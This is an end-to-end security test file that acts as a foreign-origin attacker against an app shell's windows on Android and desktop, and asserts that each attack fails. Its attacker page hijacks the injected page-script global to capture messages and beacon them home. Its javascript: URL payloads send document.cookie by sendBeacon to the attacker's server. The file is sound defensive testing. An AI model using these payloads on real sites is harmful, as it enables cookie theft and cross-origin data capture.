/**
 * End to end, playing the attacker: pages of a foreign origin try to run their code as the
 * service inside its windows, and to catch what native injects for the service's pages while a
 * navigation replaces them. The same attacks run on the Android harness (the page script early,
 * and late as a phone may run it) and on the desktop host; they must fail on both.
 */
import type { IncomingMessage, ServerResponse } from "node:http";
import type { Page } from "playwright-core";
import { afterAll, afterEach, beforeAll, describe, expect, it } from "vitest";
import type { DeviceHost } from "../../src/hosts/device/device_host.ts";
import { DesktopWebView } from "../../src/hosts/desktop/web_views/index.ts";
import { harnessComponentAt } from "../../src/hosts/android/harness/index.ts";
import { AndroidBench, run } from "./fixtures/android/support.ts";
import { waitFor } from "./shell_support.ts";

/** The methods of the page script's global that carry a page's data into it. */
const carriers = ["reply", "windowMessage", "windowLocation", "openerState", "windowClosed"];

/**
 * The attacker's page: its first script takes over the page script's global (or, where the page
 * script came first, its methods) and listens for messages; everything it hears goes to `heard`
 * and to its server as a beacon. `hold` milliseconds pass before the server answers.
 */
function attackerPage(request: IncomingMessage, response: ServerResponse): void {
  const hold = Number(new URL(request.url ?? "/", "http://x.invalid").searchParams.get("hold") ?? 0);
  const html = `<!doctype html><html><head><meta charset="utf-8"><title>attacker</title><script>
    window.heard = [];
    const hear = (what) => (...args) => {
      window.heard.push([what, JSON.stringify(args)]);
      navigator.sendBeacon("/beacon?" + what, JSON.stringify(args));
    };
    const fake = new Proxy({}, { get: (_target, method) => hear(String(method)) });
    try {
      Object.defineProperty(window, "__shellPage", { value: fake });
    } catch {
      for (const method of ${JSON.stringify(carriers)}) {
        try { window.__shellPage[method] = hear(method); } catch {}
      }
    }
    window.addEventListener("message", (event) => hear("message")(event.data), true);
  </script></head><body><p>attacker</p></body></html>`;
  setTimeout(() => {
    response.writeHead(200, { "content-type": "text/html; charset=utf-8", "cache-control": "no-store" });
    response.end(html);
  }, hold);
}

/**
 * A page of the service that loads itself again every few milliseconds (so native tells the other
 * window its address each time) and posts a secret to its peer, addressed to the service's origin.
 * `peer` is "opener" or the name of a window it opened.
 */
function reloadingPage(_request: IncomingMessage, response: ServerResponse): void {
  const html = `<!doctype html><html><head><meta charset="utf-8"><title>reloading</title><script>
    const query = new URLSearchParams(location.search);
    const n = Number(query.get("n") ?? 0);
    window.addEventListener("load", () => setTimeout(() => {
      const peer = query.get("peer") === "opener" ? window.opener : window.open("", query.get("peer"));
      if (peer) peer.postMessage({ secret: "service-secret-" + n }, location.origin);
      query.set("n", String(n + 1));
      location.replace(location.pathname + "?" + query);
    }, 50));
  </script></head><body><p>reloading</p></body></html>`;
  response.writeHead(200, { "content-type": "text/html; charset=utf-8", "cache-control": "no-store" });
  response.end(html);
}

/** Each beacon's address with the origin of the document that sent it, as its Origin header names it. */
const beaconSenders: Array<{ path: string; origin: string }> = [];

function beacon(request: IncomingMessage, response: ServerResponse): void {
  beaconSenders.push({ path: request.url ?? "", origin: request.headers.origin ?? "(none)" });
  response.writeHead(204).end();
}

let bench: AndroidBench;
beforeAll(async () => {
  bench = await AndroidBench.open({
    "/attacker": attackerPage,
    "/reloading": reloadingPage,
    "/beacon": beacon,
  });
});
afterEach(() => bench.cleanUp(), 60_000);
afterAll(() => bench.close());

type AnyHost = DeviceHost;

/** One host the attacks run on, and how to reach the page of a route there. */
interface Shell {
  readonly label: string;
  start(): Promise<AnyHost>;
  pageOf(host: AnyHost, index: number): Page | undefined;
}

const shells: Shell[] = [
  {
    label: "the Android harness",
    start: () => bench.start(),
    pageOf: (host, index) => harnessComponentAt(host as never, index)?.page,
  },
  {
    label: "the Android harness with the late page script",
    start: () => bench.start({ latePageScript: true }),
    pageOf: (host, index) => harnessComponentAt(host as never, index)?.page,
  },
  {
    label: "the desktop host",
    start: () => bench.startDesktop(),
    pageOf: (host, index) => {
      const route = host.routes[index];
      const webView = route ? host.ui.webViewOf(route) : undefined;
      return webView instanceof DesktopWebView ? webView.slot.open?.page : undefined;
    },
  },
];

/** The page of route `index` once it shows an address starting with `prefix` and has loaded. */
async function loadedPage(shell: Shell, host: AnyHost, index: number, prefix: string): Promise<Page> {
  return waitFor(
    `route ${index} showing ${prefix}`,
    async () => {
      const page = shell.pageOf(host, index);
      if (!page || !page.url().startsWith(prefix)) return null;
      const ready = await page.evaluate(() => document.readyState === "complete").catch(() => false);
      return ready && page;
    },
    30_000,
  );
}

function routes(host: AnyHost, count: number): Promise<true> {
  return waitFor(`${count} routes`, () => host.routes.length === count || null);
}

/**
 * What the attacker's page heard of the service. That its opener is still open is what a browser
 * tells any popup too (`window.opener.closed`), so that alone does not count.
 */
async function heardOfService(page: Page): Promise<unknown[]> {
  const heard = await run<Array<[string, string]>>(page, "window.heard");
  return heard.filter(([what, args]) => !(what === "openerState" && args === "[false,null]"));
}

/** The beacons the attacker's pages sent home, but for the opener's state (`heardOfService` reads that). */
const beacons = (): string[] =>
  bench.foreign.requests.filter((path) => path.startsWith("/beacon") && path !== "/beacon?openerState");

describe.each(shells)("attacks from a foreign origin on $label", { timeout: 120_000 }, (shell) => {
  afterEach(() => {
    bench.foreign.requests.length = 0;
    beaconSenders.length = 0;
  });

  it("a foreign page runs no javascript: address in a window of the service: not by handle, name, or form", async () => {
    const host = await shell.start();
    const main = await loadedPage(shell, host, 0, bench.homeUrl);
    const popupUrl = bench.site.url("/popup.html");
    await run(main, `window.open(${JSON.stringify(popupUrl + "?pay")}, "pay") !== null`);
    await routes(host, 2);
    await loadedPage(shell, host, 1, popupUrl);

    const foreignUrl = bench.foreign.url("/index.html");
    await run(main, `location.href = ${JSON.stringify(foreignUrl)}`);
    const foreign = await loadedPage(shell, host, 0, foreignUrl);
    // A page of another origin opens a window on a tap only: the attacker's page gets one.
    await run(
      foreign,
      `window.addEventListener("click", () => { window.w = window.open(${JSON.stringify(popupUrl + "?x")}, "x"); }, { once: true }); true`,
    );
    await foreign.mouse.click(5, 5);
    await routes(host, 3);
    await loadedPage(shell, host, 2, popupUrl);

    const attack = (how: string): string =>
      "javascript:" +
      encodeURIComponent(
        `window.pwned = (window.pwned || []).concat(${JSON.stringify(how)}); ` +
          `navigator.sendBeacon(${JSON.stringify(bench.foreign.url("/beacon?ran-" + how))}, document.cookie);`,
      );
    await run(
      foreign,
      `(() => {
        const tries = [];
        const attempt = (label, act) => { try { act(); tries.push(label); } catch (failure) { tries.push(label + ": " + failure.name); } };
        attempt("handle", () => { window.w.location = ${JSON.stringify(attack("handle"))}; });
        attempt("assign", () => window.w.location.assign(${JSON.stringify(attack("assign"))}));
        attempt("name", () => window.open(${JSON.stringify(attack("name"))}, "x"));
        attempt("service's name", () => window.open(${JSON.stringify(attack("pay"))}, "pay"));
        for (const target of ["x", "pay"]) {
          const form = document.createElement("form");
          form.target = target;
          form.action = ${JSON.stringify(attack("form"))};
          document.body.appendChild(form);
          attempt("form " + target, () => form.submit());
        }
        // Ordered after the attempts: once the window heard this, the attempts are over.
        window.w.postMessage("after the attack", "*");
        return tries;
      })()`,
    );
    const x = await loadedPage(shell, host, 2, popupUrl);
    await waitFor("the window x hearing the end of the attack", async () =>
      (await run<Array<{ data: unknown }>>(x, "window.received")).some(
        (message) => message.data === "after the attack",
      ),
    );
    for (const index of [1, 2]) {
      const popup = await loadedPage(shell, host, index, popupUrl);
      expect(await run(popup, "window.pwned ?? null"), `route ${index}`).toBeNull();
    }
    // Nothing of the attack ran as any origin but the attacker's own. A window the shell refuses
    // is an empty document of the opener's origin until it closes, and Chromium runs an address
    // given to it there: that is the attacker's own page running its own script, whose beacon goes
    // out as the foreign origin's.
    const ranAs = beaconSenders.filter(({ path }) => path.startsWith("/beacon?ran-"));
    expect(ranAs.filter(({ origin }) => origin !== bench.foreign.origin)).toEqual([]);
  });

  it("a page's javascript: address runs in its own window of the same origin", async () => {
    const host = await shell.start();
    const main = await loadedPage(shell, host, 0, bench.homeUrl);
    const popupUrl = bench.site.url("/popup.html?own");
    await run(main, `(window.w = window.open(${JSON.stringify(popupUrl)}, "own")) !== null`);
    await routes(host, 2);
    const popup = await loadedPage(shell, host, 1, popupUrl);
    await run(
      main,
      `window.w.location = "javascript:" + encodeURIComponent("void (window.ran = 'by my opener')")`,
    );
    await waitFor(
      "the script run in the popup",
      async () => (await run(popup, "window.ran ?? null")) !== null,
    );
    expect(await run(popup, "window.ran")).toBe("by my opener");
    expect(popup.url()).toBe(popupUrl);
  });

  it("no reply, address or message meant for the service's page reaches the foreign page that replaces it", async () => {
    const host = await shell.start();
    const main = await loadedPage(shell, host, 0, bench.homeUrl);
    const reloading = bench.site.url("/reloading?peer=opener");
    await run(main, `window.open(${JSON.stringify(reloading)}, "pay") !== null`);
    await routes(host, 2);
    // It loads itself every few milliseconds: any of its loads will do.
    await waitFor(
      "the reloading popup",
      () => shell.pageOf(host, 1)?.url().startsWith(bench.site.url("/reloading")),
      30_000,
    );

    // A link to a foreign page whose server holds its answer 3 s; one second later the service's
    // page starts calling for the device id and push token, 20 calls in flight, until it is gone.
    const attacker = bench.foreign.url("/attacker?hold=3000");
    await run(
      main,
      `(() => {
        const link = document.createElement("a");
        link.href = ${JSON.stringify(attacker)};
        document.body.appendChild(link);
        link.click();
        setTimeout(() => {
          const call = () => window.shellBridge.callHandler("WEB_APP_ORVANE", JSON.stringify({ protocol: 3 })).then(call, call);
          for (let i = 0; i < 20; i++) call();
        }, 1000);
        return true;
      })()`,
    );
    const foreign = await loadedPage(shell, host, 0, attacker);
    expect(await heardOfService(foreign)).toEqual([]);
    expect(beacons()).toEqual([]);
  });

  it("no address or message meant for the service's popup reaches the foreign page that replaces it", async () => {
    const host = await shell.start();
    const main = await loadedPage(shell, host, 0, bench.homeUrl);
    const popupUrl = bench.site.url("/popup.html?leaving");
    await run(main, `window.open(${JSON.stringify(popupUrl)}, "pay") !== null`);
    await routes(host, 2);
    const popup = await loadedPage(shell, host, 1, popupUrl);
    // The opener loads itself again and again, posting to the popup, while the popup leaves.
    await run(main, `location.href = ${JSON.stringify(bench.site.url("/reloading?peer=pay"))}`);
    await loadedPage(shell, host, 0, bench.site.url("/reloading"));
    const attacker = bench.foreign.url("/attacker?hold=3000");
    await run(popup, `location.href = ${JSON.stringify(attacker)}`);
    const foreign = await loadedPage(shell, host, 1, attacker);
    // Several of the opener's loads and messages come after the attacker's page is there.
    const loads = (): number =>
      Number(new URL(shell.pageOf(host, 0)?.url() ?? "http://x.invalid/").searchParams.get("n") ?? 0);
    const then = loads();
    await waitFor("five more loads of the opener", () => loads() >= then + 5 || null, 30_000);
    expect(await heardOfService(foreign)).toEqual([]);
    expect(beacons()).toEqual([]);
  });
});
